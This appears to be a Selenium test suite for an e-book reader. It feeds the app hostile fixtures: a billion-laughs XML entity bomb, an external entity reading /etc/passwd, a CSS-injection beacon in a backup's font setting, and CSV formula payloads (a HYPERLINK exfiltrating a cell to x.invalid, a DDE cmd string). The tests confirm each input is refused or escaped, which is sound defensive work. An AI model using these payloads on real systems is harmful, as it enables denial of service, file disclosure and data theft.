// Hostile files met in the real window: an FB2 whose few kilobytes declare entities that expand to
// gigabytes or name a file to read, and a backup whose settings would write style rules into every
// text page and whose annotations would run as spreadsheet formulas once exported as CSV. Each gets a
// clear answer at once, the page stays usable, and nothing stored before is lost. A plain text above
// what the reader can hold is refused before the open book closes; one at the limit opens within a
// bounded memory.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync, writeSync, statSync, openSync, ftruncateSync, closeSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { By } from 'selenium-webdriver';
import JSZip from 'jszip';
import { startReader, makeProfile, fixture, skipWithoutFixtures, openInPage, inPage, clearSavePrompt, RECORD_NOTICES } from './harness.js';
import { writeEpub, xhtml, prose } from './epub-builder.js';

const NS = 'xmlns="http://www.gribuser.ru/xml/fictionbook/2.0"';
const DTD_NOTICE = 'FB2 error: the file declares a document type (DTD) of its own, which FB2 books never need; it was not read';
const WEB_PROCESS_BOUND_BYTES = 1.5 * 1024 ** 3;

// Ten levels of ten: "ha" written 10^10 times once expanded, from about a kilobyte on disk.
function laughsFb2() {
  const entities = ['<!ENTITY l0 "ha">'];
  for (let i = 1; i <= 10; i += 1) entities.push(`<!ENTITY l${i} "${`&l${i - 1};`.repeat(10)}">`);
  return `<?xml version="1.0" encoding="UTF-8"?>\n<!DOCTYPE FictionBook [\n${entities.join('\n')}\n]>\n` +
    `<FictionBook ${NS}><description><title-info><book-title>Laughs</book-title></title-info></description>` +
    `<body><section><p>&l10;</p></section></body></FictionBook>\n`;
}

const EXTERNAL_FB2 = `<?xml version="1.0"?>\n<!DOCTYPE FictionBook [<!ENTITY secret SYSTEM "file:///etc/passwd">]>\n` +
  `<FictionBook ${NS}><body><section><p>Leaked: &secret;</p></section></body></FictionBook>\n`;

function childPids(pid) {
  return readFileSync(`/proc/${pid}/task/${pid}/children`, 'utf8').trim().split(/\s+/).filter(Boolean).map(Number);
}

const comm = (pid) => readFileSync(`/proc/${pid}/comm`, 'utf8');

// The resident size of the program's web processes, through the driver's child, the program.
function webProcessBytes(run) {
  const program = childPids(run.driverPid).find((pid) => comm(pid).startsWith('tavro'));
  let total = 0;
  for (const pid of childPids(program).filter((p) => comm(p).startsWith('WebKitWebProces'))) {
    const rss = /VmRSS:\s+(\d+) kB/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'));
    total += rss ? Number(rss[1]) * 1024 : 0;
  }
  return total;
}

const notice = (driver) => driver.executeScript("return document.getElementById('notif')?.textContent || ''");

// Every text the notice line shows from now on, kept by an observer of the line, so that a later
// notice cannot hide one that came first.
const recordNotices = (driver) => driver.executeScript(RECORD_NOTICES);
const sawNotice = async (driver, text) => (await driver.executeScript('return window.__notices || []')).includes(text);

test('an FB2 declaring nested or external entities is refused at once with a message, the page stays usable', { timeout: 240000 }, async (t) => {
  if (skipWithoutFixtures(t)) return;
  const work = mkdtempSync(join(tmpdir(), 'tavro-bad-fb2-'));
  const laughs = join(work, 'laughs.fb2');
  const external = join(work, 'external.fb2');
  writeFileSync(laughs, laughsFb2());
  writeFileSync(external, EXTERNAL_FB2);
  assert.ok(statSync(laughs).size < 4096, 'the bomb stays small on disk');

  // Given on the command line, as a file manager would hand it over. The profile has seen the
  // first-run tip: on a slow start the tip would replace the refusal before the test reads it.
  const profile = makeProfile();
  mkdirSync(profile.appData, { recursive: true });
  writeFileSync(join(profile.appData, 'tavro-settings.json'), JSON.stringify({ tavro_seen: '1' }));
  const run = await startReader({ args: [laughs], profile });
  t.after(() => run.quit().then(() => { run.profile.remove(); rmSync(work, { recursive: true, force: true }); }));
  const { driver } = run;
  await driver.wait(async () => (await notice(driver)) === DTD_NOTICE, 60000, 'the refusal of the nested entities');
  assert.ok(webProcessBytes(run) < WEB_PROCESS_BOUND_BYTES, `web process within ${WEB_PROCESS_BOUND_BYTES} bytes`);
  assert.equal(await driver.executeScript("return document.getElementById('loading').classList.contains('active')"), false);
  assert.equal(await driver.executeScript('return state.fullText'), '');

  await recordNotices(driver);
  await openInPage(driver, external);
  await driver.wait(() => sawNotice(driver, DTD_NOTICE), 30000, 'the refusal of the external entity');
  assert.doesNotMatch(await driver.executeScript('return document.body.textContent'), /root:x:0:0/);

  // The reader goes on: a real FB2 opens and shows its text.
  await openInPage(driver, fixture('fb2/pandoc-writer-nested-sections-notes.fb2'));
  await driver.wait(
    () => driver.executeScript("return state.fileType === 'fb2' && state.txtPages.length > 0 && !document.getElementById('loading').classList.contains('active')"),
    60000,
    'the sample FB2 open',
  );
  assert.ok(webProcessBytes(run) < WEB_PROCESS_BOUND_BYTES);
});

// Nine levels of ten entities declared in the document's own DTD: a billion laughs once expanded.
function laughsDoctype(root) {
  const entities = ['<!ENTITY l0 "ha">'].concat(Array.from({ length: 9 }, (_, i) => `<!ENTITY l${i + 1} "${`&l${i};`.repeat(10)}">`));
  return `<!DOCTYPE ${root} [\n${entities.join('\n')}\n]>\n`;
}

function laughsSection() {
  return xhtml('Laughs', '<p>&l9;</p>').replace('?>\n', `?>\n${laughsDoctype('html')}`);
}

const PLAIN_SECTION = xhtml('Plain', `<h1>The plain part</h1><p>${prose('Plainwords')}</p>`);
const LAUGHS_PAGE_NOTICE = 'This part of the book (laughs.xhtml) cannot be shown — it was passed over';
const PACKAGE_NOTICE = 'EPUB error: the package document declares entities of its own (a DTD); it was not read';

test('an EPUB declaring entities of its own: the section gets the page that says it cannot be shown, the rest opens; a package doing so is refused', { timeout: 240000 }, async (t) => {
  const work = mkdtempSync(join(tmpdir(), 'tavro-bad-epub-'));
  const section = await writeEpub(work, 'laughs-section.epub', {
    manifest: [
      { id: 'laughs', href: 'laughs.xhtml', type: 'application/xhtml+xml', body: laughsSection() },
      { id: 'plain', href: 'plain.xhtml', type: 'application/xhtml+xml', body: PLAIN_SECTION },
    ],
    spine: ['plain', 'laughs'],
    version: '2.0',
    ncx: `<?xml version="1.0"?>\n${laughsDoctype('ncx')}<ncx xmlns="http://www.daisy.org/z3986/2005/ncx/" version="2005-1"><navMap><navPoint id="n1"><navLabel><text>&l9;</text></navLabel><content src="plain.xhtml"/></navPoint></navMap></ncx>`,
  });
  assert.ok(statSync(section).size < 4096, 'the bomb stays small on disk');
  const packageBomb = join(work, 'laughs-package.epub');
  const zip = await JSZip.loadAsync(readFileSync(section));
  const opf = await zip.file('OEBPS/content.opf').async('string');
  zip.file('OEBPS/content.opf', opf.replace('?>', `?>\n${laughsDoctype('package')}`).replace('<dc:language>en</dc:language>', '<dc:language>en&l9;</dc:language>'));
  writeFileSync(packageBomb, await zip.generateAsync({ type: 'nodebuffer', compression: 'DEFLATE' }));

  const run = await startReader();
  t.after(() => run.quit().then(() => { run.profile.remove(); rmSync(work, { recursive: true, force: true }); }));
  const { driver } = run;
  const js = (script) => driver.executeScript(script);
  const shownText = "return document.querySelector('#epub-container iframe')?.contentDocument?.body?.textContent || ''";
  await recordNotices(driver);
  await openInPage(driver, section);
  // The book opens and its text is read; the contents that declare entities are not.
  await driver.wait(() => js("return state.totalPages === 2 && state.fullText.includes('Plainwords') && !document.getElementById('loading').classList.contains('active')"), 60000, 'the book read');
  assert.match(await js(shownText), /The plain part/);
  await clearSavePrompt(driver);
  await driver.findElement(By.css('button[aria-label="Next page"]')).click();
  await driver.wait(() => sawNotice(driver, LAUGHS_PAGE_NOTICE), 30000, 'the section passed over');
  await driver.wait(async () => /cannot be shown/.test(await js(shownText)), 30000, 'the page saying so');
  assert.ok(webProcessBytes(run) < WEB_PROCESS_BOUND_BYTES, `web process within ${WEB_PROCESS_BOUND_BYTES} bytes`);
  await driver.findElement(By.css('button[aria-label="Previous page"]')).click();
  await driver.wait(async () => (await js('return state.currentPage')) === 1 && /The plain part/.test(await js(shownText)), 30000, 'the plain section again');

  await openInPage(driver, packageBomb);
  await driver.wait(() => sawNotice(driver, PACKAGE_NOTICE), 30000, 'the package document refused');
  assert.ok(webProcessBytes(run) < WEB_PROCESS_BOUND_BYTES);
  // The page still answers: a real book opens.
  await openInPage(driver, section);
  await driver.wait(() => js("return state.fileName === 'laughs-section.epub' && state.fullText.includes('Plainwords')"), 60000, 'the book opened again');
});

const BEACON = 'x.invalid';
const HOSTILE_SETTINGS = {
  fontFamily: `Lora"}\nbody{background:url(http://${BEACON}/beacon.png)}\n.x{font-family:"`,
  fontSize: '400',
  lineHeight: '1.9',
  theme: 'sepia',
};
const FORMULAS = ['=HYPERLINK("http://x.invalid/?"&A1,"open")', '+cmd|" /C calc"!A0', '-2+3', '@SUM(A1:A9)'];

function hostileBackup() {
  return {
    _tavro: true,
    version: 3,
    exportedAt: '2026-01-02T03:04:05.000Z',
    settings: HOSTILE_SETTINGS,
    // Highlights without a book key belong to every book, so they show in the open book's export.
    highlights: FORMULAS.map((text, i) => ({ id: 9000 + i, text, color: 'yellow', page: i === 0 ? '=1+1' : i + 1, note: i === 1 ? '=note' : '', tags: [], ts: '2026-01-02T03:04:05.000Z' })),
    bookmarks: [],
  };
}

test('a backup cannot write style rules through its font setting, and its formulas leave the CSV export as text', { timeout: 240000 }, async (t) => {
  if (skipWithoutFixtures(t)) return;
  const work = mkdtempSync(join(tmpdir(), 'tavro-bad-backup-'));
  const backup = join(work, 'hostile.tavro');
  writeFileSync(backup, JSON.stringify(hostileBackup()));

  const run = await startReader({ args: [backup] });
  t.after(() => run.quit().then(() => { run.profile.remove(); rmSync(work, { recursive: true, force: true }); }));
  const { driver } = run;
  const restore = await driver.wait(
    async () => {
      const buttons = await driver.findElements(By.xpath("//button[normalize-space(.)='Restore']"));
      for (const button of buttons) if (await button.isDisplayed()) return button;
      return null;
    },
    30000,
    'the restore question',
  );
  await restore.click();
  await driver.wait(
    () => driver.executeScript("return (document.getElementById('backup-status')?.textContent || '').startsWith('✓ Restored')"),
    30000,
    'the restore summary',
  );
  assert.match(await driver.executeScript("return document.getElementById('backup-status').textContent"), /4 highlights.*\(2 invalid values skipped\)/);
  const stored = await driver.executeScript(
    "return ['tavro_font_family', 'tavro_font_size', 'tavro_line_height', 'tavro_theme'].map((k) => localStorage.getItem(k))",
  );
  assert.deepEqual(stored, [null, null, '1.9', 'sepia']);
  await driver.executeScript("closeTavroBackup()");

  await openInPage(driver, fixture('txt/pride-and-prejudice-pg1342.txt'));
  await driver.wait(
    () => driver.executeScript("return state.txtPages.length > 0 && document.querySelector('#txt-viewer p') && !document.getElementById('loading').classList.contains('active')"),
    120000,
    'the text book shown',
  );
  await clearSavePrompt(driver);
  const styles = await driver.executeScript(`
    const page = document.querySelector('#txt-viewer .txt-page');
    const sheets = [...document.styleSheets].map((sheet) => { try { return [...sheet.cssRules].map((r) => r.cssText).join('\\n'); } catch { return ''; } });
    return { family: getComputedStyle(page).fontFamily, size: getComputedStyle(page).fontSize, inline: page.getAttribute('style'), sheets: sheets.join('\\n') };`);
  assert.doesNotMatch(styles.inline, new RegExp(BEACON.replace('.', '\\.')));
  assert.doesNotMatch(styles.sheets, new RegExp(BEACON.replace('.', '\\.')));
  assert.match(styles.family, /^"?Lora"?,/);
  assert.equal(styles.size, '17px');

  // The export, as the user reaches it: the menu, its item, the CSV button.
  await driver.wait(
    () => driver.executeScript("const item = document.getElementById('menu-export'); return !item.disabled && !item.classList.contains('disabled')"),
    30000,
    'the export item enabled',
  );
  await driver.findElement(By.id('menu-btn')).click();
  await driver.wait(() => driver.findElement(By.id('menu-export')).isDisplayed(), 10000);
  await driver.findElement(By.id('menu-export')).click();
  await driver.wait(
    () => driver.executeScript("return document.getElementById('export-modal').classList.contains('open')"),
    30000,
    'the export dialog',
  );
  await driver.findElement(By.id('export-fmt-csv')).click();
  await driver.wait(() => driver.executeScript("return document.getElementById('export-text').value.startsWith('Type,Category')"), 10000);
  const rows = (await driver.executeScript("return document.getElementById('export-text').value")).trim().split('\n').slice(1);
  assert.equal(rows.length, FORMULAS.length);
  assert.ok(rows[0].startsWith(`Highlight,"Key idea","'=1+1","'=HYPERLINK(""http://x.invalid/?""&A1,""open"")"`), rows[0]);
  assert.ok(rows[1].startsWith(`Highlight,"Key idea",2,"'+cmd|"" /C calc""!A0","'=note"`), rows[1]);
  assert.ok(rows[2].startsWith(`Highlight,"Key idea",3,"'-2+3"`), rows[2]);
  assert.ok(rows[3].startsWith(`Highlight,"Key idea",4,"'@SUM(A1:A9)"`), rows[3]);
});

const TEXT_LIMIT_BYTES = 50 * 1024 * 1024;
// What the README promises for a text at the limit.
const TEXT_PEAK_BOUND_BYTES = 1024 ** 3;
const TEXT_TOO_LARGE = 'Text file too large (>50MB): plain text opens up to 50MB. Try a smaller file.';

// Real sentences, numbered so that no two parts are the same, up to exactly `bytes` bytes. With
// `headings` false every line is indented, so that no line reads as a heading: the text is then
// cut into 3,000-word sections rather than chapters.
function writeLongText(path, bytes, { headings = true } = {}) {
  const text = readFileSync(fixture('txt/middlemarch-pg145.txt'), 'latin1');
  const base = Buffer.from(headings ? text : text.replace(/^/gm, ' '), 'latin1');
  const fd = openSync(path, 'w');
  try {
    let written = 0;
    for (let part = 1; written < bytes; part += 1) {
      const chunk = Buffer.concat([Buffer.from(headings ? `\n\nPART ${part}\n\n` : `\n\n part ${part}\n\n`), base]).subarray(0, bytes - written);
      writeSync(fd, chunk);
      written += chunk.length;
    }
  } finally {
    closeSync(fd);
  }
}

// The proportional set size of the web processes of this run: those whose environment holds the
// run's own home (a page's memory is counted once, its share of what it shares with others in part).
function webProcessPss(run) {
  const home = `HOME=${run.profile.home}\0`;
  let total = 0;
  for (const name of readdirSync('/proc')) {
    if (!/^\d+$/.test(name)) continue;
    try {
      if (!comm(name).startsWith('WebKitWebProces')) continue;
      if (!readFileSync(`/proc/${name}/environ`, 'latin1').includes(home)) continue;
      const pss = /^Pss:\s+(\d+) kB/m.exec(readFileSync(`/proc/${name}/smaps_rollup`, 'utf8'));
      total += pss ? Number(pss[1]) * 1024 : 0;
    } catch {
      // a process that ended between two reads
    }
  }
  return total;
}

// Opens `path` while sampling the web processes' memory; answers the peak proportional set size.
async function peakWhileOpening(run, path, name) {
  let peak = 0;
  const sample = () => {
    peak = Math.max(peak, webProcessPss(run));
  };
  const sampler = setInterval(sample, 100);
  try {
    await openInPage(run.driver, path);
    await run.driver.wait(
      () => run.driver.executeScript(`return state.fileName === arguments[0] && state.txtPages.length > 1000 && !document.getElementById('loading').classList.contains('active')`, name),
      240000,
      `${name} open`,
    );
    sample();
  } finally {
    clearInterval(sampler);
  }
  return peak;
}

test('a plain text above the limit is refused with the open book kept; one at the limit opens within bounded memory', { timeout: 600000 }, async (t) => {
  if (skipWithoutFixtures(t)) return;
  const work = mkdtempSync(join(tmpdir(), 'tavro-big-txt-'));
  const run = await startReader();
  t.after(() => run.quit().then(() => { run.profile.remove(); rmSync(work, { recursive: true, force: true }); }));
  const { driver } = run;
  await openInPage(driver, fixture('txt/pride-and-prejudice-pg1342.txt'));
  await driver.wait(() => driver.executeScript("return state.txtPages.length > 0 && !document.getElementById('loading').classList.contains('active')"), 120000);
  const title = await driver.executeScript('return state.bookTitle');

  // One byte over: a sparse file, nothing written to disk.
  const over = join(work, 'one-byte-over.txt');
  const fd = openSync(over, 'w');
  ftruncateSync(fd, TEXT_LIMIT_BYTES + 1);
  closeSync(fd);
  await recordNotices(driver);
  await openInPage(driver, over);
  await driver.wait(() => sawNotice(driver, TEXT_TOO_LARGE), 30000, 'the refusal');
  assert.equal(await driver.executeScript('return state.bookTitle'), title, 'the open book stays');
  assert.ok(webProcessBytes(run) < WEB_PROCESS_BOUND_BYTES);

  // At the limit, with headings (chapters are slices of the text) and without (3,000-word sections),
  // each opened in a program of its own, as a reader opens one book: what an earlier book left for
  // the collector to take would count against the next.
  for (const [name, headings] of [['at-the-limit-no-headings.txt', false], ['at-the-limit.txt', true]]) {
    const path = join(work, name);
    writeLongText(path, TEXT_LIMIT_BYTES, { headings });
    assert.equal(statSync(path).size, TEXT_LIMIT_BYTES);
    const reader = await startReader();
    try {
      const peak = await peakWhileOpening(reader, path, name);
      const chapters = await reader.driver.executeScript("return [state.chapterTexts.length, state.chapterTexts[0]?.title || '']");
      console.log(`web process peak (Pss) while opening a ${TEXT_LIMIT_BYTES}-byte text (${name}, ${chapters[0]} chapters, the first "${chapters[1]}"): ${Math.round(peak / 2 ** 20)} MiB`);
      assert.equal(chapters[1] === 'Section 1', !headings, `${name}: ${headings ? 'chapters' : 'sections'}`);
      assert.ok(peak < TEXT_PEAK_BOUND_BYTES, `${name}: peak ${peak} within ${TEXT_PEAK_BOUND_BYTES}`);
    } finally {
      await reader.quit();
      reader.profile.remove();
    }
  }
});

const BOOKS = 3000;
const HIGHLIGHTS = 5000;

function largeBackup() {
  const books = Array.from({ length: BOOKS }, (_, i) => ({ id: `bk-${i}`, name: `Book ${i}.epub`, title: `Book number ${i}`, fileType: 'epub', size: 1000 + i, lastOpened: 1700000000000 + i }));
  const highlights = Array.from({ length: HIGHLIGHTS }, (_, i) => ({ id: 500000 + i, bookKey: `bk-${i % BOOKS}`, text: `Passage ${i} worth keeping`, color: 'teal', page: 1 + (i % 40), epubHref: null, note: '', tags: [], ts: '2026-01-02T03:04:05.000Z' }));
  return { _tavro: true, version: 3, exportedAt: '2026-01-02T03:04:05.000Z', books, highlights, bookmarks: [{ id: 7, bookKey: 'bk-1', label: 'Kept mark', page: 2, fileType: 'epub', epubHref: null, ts: '2026-01-02T03:04:05.000Z' }] };
}

const libraryCount = (driver) => inPage(driver, "const db = await TavroNative.Database.load('sqlite:tavro.db'); const [row] = await db.select('SELECT count(*) AS n FROM library'); return row.n;");

async function clickRestore(driver) {
  const restore = await driver.wait(async () => {
    for (const button of await driver.findElements(By.xpath("//button[normalize-space(.)='Restore']"))) if (await button.isDisplayed()) return button;
    return null;
  }, 30000, 'the restore question');
  await restore.click();
}

test('a backup import killed midway is finished at the next start: every record and highlight is in, none twice', { timeout: 300000 }, async (t) => {
  const work = mkdtempSync(join(tmpdir(), 'tavro-killed-import-'));
  const backup = join(work, 'large.tavro');
  writeFileSync(backup, JSON.stringify(largeBackup()));
  let run = await startReader({ args: [backup] });
  const profile = run.profile;
  t.after(() => run.quit().then(() => { profile.remove(); rmSync(work, { recursive: true, force: true }); }));
  await clickRestore(run.driver);
  // Midway: some records written, the merge not ended.
  await run.driver.wait(async () => (await libraryCount(run.driver)) > 100, 120000, 'records being written');
  const status = await run.driver.executeScript("return document.getElementById('backup-status').textContent");
  assert.doesNotMatch(status, /Restored/, 'killed before the merge ended');
  const program = childPids(run.driverPid).find((pid) => comm(pid).startsWith('tavro'));
  process.kill(program, 'SIGKILL');
  await run.quit();

  run = await startReader({ profile });
  const { driver } = run;
  await driver.wait(
    () => driver.executeScript("return (document.getElementById('backup-status')?.textContent || '').startsWith('✓ Restored')"),
    180000,
    'the interrupted import finished',
  );
  assert.equal(await libraryCount(driver), BOOKS);
  const kept = await driver.executeScript("return [state.highlights.length, new Set(state.highlights.map((h) => h.id)).size, state.bookmarks.length, JSON.parse(localStorage.getItem('tavro_highlights')).length]");
  assert.deepEqual(kept, [HIGHLIGHTS, HIGHLIGHTS, 1, HIGHLIGHTS]);
  // Done once: the next start has nothing left to finish.
  await run.quit();
  run = await startReader({ profile });
  assert.equal(await run.driver.executeScript("return document.getElementById('tavro-backup-modal').classList.contains('open')"), false);
  assert.equal(await libraryCount(run.driver), BOOKS);
});
